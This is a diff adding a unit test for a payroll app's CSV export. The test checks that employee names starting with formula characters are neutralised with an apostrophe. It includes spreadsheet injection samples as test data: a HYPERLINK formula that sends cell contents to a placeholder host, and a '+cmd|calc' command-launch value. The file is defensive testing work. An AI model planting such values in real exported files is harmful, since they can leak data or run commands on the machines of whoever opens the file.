@@ -10,6 +10,9 @@ import {
 } from '../../rules/payroll.ts';
 import { csvText, monthlyCsv, monthlyCsvName, plainNumber, weeklyCsv, weeklyCsvName } from '../../rules/csv.ts';
 import type { Payments, ScheduleEntry } from '../../rules/types.ts';
+import type { MonthlyRow } from '../../rules/payroll.ts';
+import type { HistoryEntry } from '../../rules/change-history.ts';
+import { historyCsv } from '../../workspace/history/history-rules.ts';
 
 let n = 0;
 const entry = (date: string, employee: string, kind: ScheduleEntry['kind'], pay: number, start = '09:00', end = '21:00'): ScheduleEntry => ({
@@ -204,6 +207,22 @@ describe('payroll CSV', () => {
         '"Гоша";"3000";"0";"0";"3000";"Нет"',
     );
     assert.equal(csvText([['a;b', null, 1.5]]), '\uFEFF"a;b";"";"1.5"');
+  });
+
+  it('employee names that start a spreadsheet formula reached the payroll and history files unguarded', () => {
+    const names = ['=HYPERLINK("http://x.test/?"&A1;"Нажми")', '+cmd|calc', '-2+3', '@SUM(A1:A9)', '\tТаб', '\rВозврат'];
+    const guarded = ['\'=HYPERLINK(""http://x.test/?""&A1;""Нажми"")', "'+cmd|calc", "'-2+3", "'@SUM(A1:A9)", "'\tТаб", "'\rВозврат"];
+    const weekly = weeklyCsv(names.map((name) => ({ name, shifts: 1, hours: 0, gross: 100, fine: -50, net: 150 })), {}, WEEK);
+    const monthly = monthlyCsv(names.map((name) => ({ name, gross: 100, fine: -50, advance: null, advancePaid: 0, net: 150, salary: null }) as unknown as MonthlyRow));
+    const history = historyCsv(names.map((name, i) => ({ id: String(i), at: '2026-05-06T05:30:00.000Z', actor: 'owner' as const, who: name, kind: 'assign' as HistoryEntry['kind'], what: 'Смена.', employee: name, day: null })), 'UTC');
+    const firstCells = (text: string) => text.slice(1).split(/\r\n(?=")/).slice(1, 1 + names.length).map((line) => /^"((?:[^"]|"")*)"/.exec(line)![1]);
+    assert.deepEqual(firstCells(weekly), guarded, 'weekly');
+    assert.deepEqual(firstCells(monthly), guarded, 'monthly');
+    assert.ok(history.includes(`"${guarded[2]}";"владелец";"Смена.";"${guarded[2]}"`), 'history: who and employee');
+    // Numbers stay numbers: a negative fine is not a formula and keeps no apostrophe.
+    assert.match(weekly, /"-50";"150"/);
+    assert.match(monthly, /"-50";"0";"150"/);
+    assert.equal(csvText([['Обычная - строка', 'a=b', -1.5, '', null]]), '\uFEFF"Обычная - строка";"a=b";"-1.5";"";""');
   });
 
   it('names the files by period', () => {
